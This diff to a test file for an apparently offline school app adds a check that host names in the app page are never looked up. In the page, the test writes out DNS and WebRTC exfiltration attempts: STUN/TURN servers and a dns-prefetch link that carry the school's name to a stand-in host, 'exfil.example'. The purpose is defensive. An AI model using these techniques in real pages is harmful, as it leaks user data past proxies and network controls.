@@ -3,12 +3,16 @@
 // 127.0.0.2 and on a host name (`*.localhost`, which the browser itself resolves to loopback). None
 // of them may receive a connection or a datagram; the page and its bridge keep working.
 import dgram from 'node:dgram';
+import fs from 'node:fs';
 import net from 'node:net';
+import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { createInitialSchoolSetup } from '../../backend/database';
 import { getAppDataPaths } from '../../backend/app/appPaths';
+import { createTestPlatform, openAppPageWithBridge } from '../../backend/platform/testPlatform';
 import { startTestApp, type RunningTestApp } from '../support/appHarness';
 import { makeTempUserData } from '../support/tempDataFolder';
+import { makeTempDir, makeTestDist } from './helpers';
 
 const SCHOOL_NAME = 'Quenda Ridge College';
 
@@ -164,5 +168,46 @@ describe('the main page reaches no network', () => {
       .map(({ attack, target, received }) => `${attack} to the ${target}: ${received.join(', ')}`);
     expect(reached).toEqual([]);
     await app.page.getByRole('heading').first().waitFor();
+  });
+});
+
+describe('host names in the page', () => {
+  it('are never looked up: a server name can carry no data out through the name service', async () => {
+    const folder = makeTempDir();
+    const netLog = path.join(folder, 'net-log.json');
+    const test = await createTestPlatform({
+      userDataPath: folder,
+      distPath: makeTestDist(),
+      extraBrowserArgs: [`--log-net-log=${netLog}`],
+    });
+    try {
+      const { page } = await openAppPageWithBridge(test);
+      await page.evaluate(async () => {
+        // WebRTC resolves its servers' names itself, past the proxy.
+        const connection = new RTCPeerConnection({
+          iceServers: [
+            { urls: 'stun:quenda-ridge-college.exfil.example:3478' },
+            {
+              urls: 'turn:quenda-ridge-college.exfil.example:3478?transport=tcp',
+              username: 'u',
+              credential: 'c',
+            },
+          ],
+        });
+        connection.createDataChannel('x');
+        await connection.setLocalDescription(await connection.createOffer());
+        const link = document.createElement('link');
+        link.rel = 'dns-prefetch';
+        link.href = 'http://quenda-ridge-college.exfil.example/';
+        document.head.append(link);
+        await new Promise((resolve) => setTimeout(resolve, 2500));
+        connection.close();
+      });
+    } finally {
+      await test.close();
+    }
+    const log = fs.readFileSync(netLog, 'utf8');
+    expect(log).toContain('"constants"');
+    expect(/"(qname|hostname)":\s*"[^"]*exfil\.example/.test(log)).toBe(false);
   });
 });
